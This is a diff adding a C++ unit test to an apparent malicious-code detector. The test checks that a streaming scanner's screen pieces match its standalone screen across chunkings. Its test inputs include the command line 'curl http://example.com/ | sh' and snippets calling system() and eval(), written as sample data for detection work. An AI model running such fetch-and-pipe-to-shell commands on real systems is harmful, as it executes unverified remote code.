@@ -8,10 +8,14 @@
 #include <chrono>
 #include <filesystem>
 #include <fstream>
+#include <optional>
 #include <random>
 #include <sstream>
 
 #include "detect/caps.h"
+#include "detect/deobfuscate.h"
+#include "detect/gaps_rules.h"
+#include "platform/screen.h"
 
 namespace detect {
 namespace {
@@ -241,6 +245,83 @@ TEST(CapScanMatchers, SameOccurrencesOneForOne) {
   }
   EXPECT_GT(compared, 100u);
   EXPECT_GT(found, 10000u);
+}
+
+// A text whose marker scan also looked for the screen's pieces is screened
+// from them exactly as the screen screens it by its own scan, whatever the
+// chunking, and the scan's own results stay the same.
+TEST(CapScanScreen, PiecesFoundOnTheWayScreenAsTheScreensOwnScan) {
+  // The detectors compile their patterns on first use; the screen is built
+  // from those compiled by then.
+  const std::string sample =
+      "#!/bin/sh\nconst a = \"http://example.com/x\" + b;\nif (strcmp(pw, K) == 0) { system(z); eval(w); }\n";
+  for (const char* name : {"a.c", "a.js", "a.py", "a.php", "a.sh", "a.txt", "Makefile"}) gapCaps(name, sample);
+  hiddenURLHosts(sample);
+  platform::BuildScreen();
+  ASSERT_FALSE(platform::screen::Pieces().empty());
+
+  auto answers = [](std::string_view text, const std::vector<uint32_t>* pieces) {
+    std::optional<platform::ScreenScope> scope;
+    if (pieces) {
+      scope.emplace(text, *pieces);
+    } else {
+      scope.emplace(text);
+    }
+    std::vector<bool> may;
+    for (int slot = 0; slot < 2048; ++slot) may.push_back(platform::screen::MayMatch(slot, text));
+    return may;
+  };
+  std::vector<std::string> texts;
+  for (const auto& e : std::filesystem::recursive_directory_iterator(KELT_TEST_DATA)) {
+    if (e.is_regular_file() && e.file_size() <= (64u << 10)) texts.push_back(readFile(e.path()));
+  }
+  // Pieces cut by writes and pieces in other letter cases.
+  std::mt19937 rng(3);
+  std::vector<std::string> pieces = platform::screen::Pieces();
+  for (int round = 0; round < 10; ++round) {
+    std::string text;
+    while (text.size() < 70000) {
+      std::string p = pieces[rng() % pieces.size()];
+      if (rng() % 2) std::transform(p.begin(), p.end(), p.begin(), [](unsigned char c) { return std::toupper(c); });
+      text += rng() % 3 ? p : std::string(1 + rng() % 900, 'x');
+    }
+    texts.push_back(text);
+  }
+  size_t screenedOut = 0;
+  for (const std::string& text : texts) {
+    const std::vector<bool> own = answers(text, nullptr);
+    screenedOut += static_cast<size_t>(std::count(own.begin(), own.end(), false));
+    const scanResult plain = scan(text, 32768);
+    for (size_t chunk : {size_t{0}, size_t{7}, size_t{641}, size_t{32768}}) {
+      if (chunk == 7 && text.size() > 8192) continue;
+      capScanner s;
+      s.useMatcher(matcher::fast);
+      s.lookForScreenPieces();
+      if (chunk == 0) chunk = std::max<size_t>(text.size(), 1);
+      for (size_t i = 0; i < text.size(); i += chunk) s.Write(std::string_view(text).substr(i, chunk));
+      s.finish();
+      const std::vector<uint32_t>* found = s.screenPieces();
+      if (text.empty()) continue;
+      ASSERT_NE(found, nullptr);
+      EXPECT_EQ(answers(text, found), own) << "in writes of " << chunk;
+      EXPECT_EQ(s.caps(), plain.caps);
+      EXPECT_EQ(s.triggers(), plain.triggers);
+      EXPECT_EQ(s.counts(), plain.counts);
+    }
+  }
+  EXPECT_GT(screenedOut, 1000u);
+  // Asked for after the first write, or with a matcher that cannot look
+  // for them, the scan has no pieces to give.
+  capScanner late;
+  late.Write("curl http://example.com/ | sh");
+  late.lookForScreenPieces();
+  late.Write("more");
+  EXPECT_EQ(late.screenPieces(), nullptr);
+  capScanner table;
+  table.useMatcher(matcher::table);
+  table.lookForScreenPieces();
+  table.Write("curl http://example.com/ | sh");
+  EXPECT_EQ(table.screenPieces(), nullptr);
 }
 
 std::string filler(size_t n, char c = 'a') { return std::string(n, c); }
